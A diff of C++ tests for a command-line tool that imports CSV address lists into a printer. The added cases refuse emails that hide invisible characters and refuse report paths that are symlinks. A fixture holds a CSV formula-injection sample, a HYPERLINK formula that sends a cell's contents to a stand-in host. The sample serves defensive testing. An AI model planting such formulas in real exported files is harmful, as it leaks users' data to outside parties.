@@ -9,6 +9,7 @@
 #include "common/version.h"
 #include "platform/temp_dir.h"
 #include "printer_sim/printer_sim.h"
+#include "support/invisible_characters.h"
 #include "support/named_case.h"
 #include "support/programs.h"
 
@@ -37,6 +38,7 @@ protected:
         write("not_a_report.json", "{\"printers\": 3}");
         write("formula.csv", "=HYPERLINK(\"http://a.example/?\"&B2;\"x\"),b1@example.com\n");
         std::filesystem::create_symlink(dir.path() / "people.csv", dir.path() / "link.csv");
+        std::filesystem::create_symlink(dir.path() / "elsewhere.json", dir.path() / "report-link.json");
         std::filesystem::create_directory(dir.path() / "sub");
     }
     void write(const std::string& name, const std::string& bytes) const {
@@ -69,6 +71,32 @@ const std::vector<std::string> run_of(std::vector<std::string> more) {
     args.insert(args.end(), more.begin(), more.end());
     return args;
 }
+
+// A list copied from a web page or a word processor: an address holding what shows nothing is
+// refused before anything starts, by its row and the character; the file's own byte-order mark
+// is its encoding, and a name's is only a warning.
+class InvisibleInTheList : public testing::TestWithParam<test_support::InvisibleCase> {};
+
+TEST_P(InvisibleInTheList, IsRefusedByItsRowAndCharacter) {
+    const std::string& c = GetParam().character;
+    const platform::TempDir dir("cli-usage-");
+    std::ofstream(dir.path() / "people.csv", std::ios::binary)
+        << "\xEF\xBB\xBF이름,이메일\n홍" << c << "길동,hong@example.com\n김철수,kim@example.com\n박영희,park"
+        << c << "@example.com\n";
+    printer_sim::Simulator printer;
+
+    const auto result = run_cli({.args = {"--printer", printer.address(), "--id", "admin", "--password-stdin",
+                                          "--csv", (dir.path() / "people.csv").string()},
+                                 .input = "pw\n"});
+
+    EXPECT_EQ(result.exit_code, 2) << result.err;
+    EXPECT_EQ(result.err, "3행: 이메일에 보이지 않는 문자(" + GetParam().code + ")가 있습니다\n");
+    EXPECT_EQ(result.out, "");
+    EXPECT_TRUE(printer.state().requests.empty());
+}
+
+INSTANTIATE_TEST_SUITE_P(Characters, InvisibleInTheList, testing::ValuesIn(test_support::invisible_cases),
+                         test_support::case_name);
 
 const std::string see_help = "\n사용법: scan-addressbook-cli --help";
 
@@ -135,6 +163,9 @@ INSTANTIATE_TEST_SUITE_P(
         UsageCase{"receipt_over_the_list_through_a_link",
                   run_of({"--csv", "{dir}/people.csv", "--receipt", "{dir}/link.csv"}), "pw\n", 2,
                   "--receipt 파일이 --csv 파일과 같습니다: {dir}/link.csv"},
+        UsageCase{"report_where_a_link_stands",
+                  run_of({"--csv", "{dir}/people.csv", "--report", "{dir}/report-link.json"}), "pw\n", 2,
+                  "--report 파일을 쓸 수 없습니다: {dir}/report-link.json\n링크입니다."},
         UsageCase{"receipt_over_the_previous_report",
                   run_of({"--csv", "{dir}/people.csv", "--skip-registered", "{dir}/not_a_report.json",
                           "--receipt", "{dir}/./not_a_report.json"}),
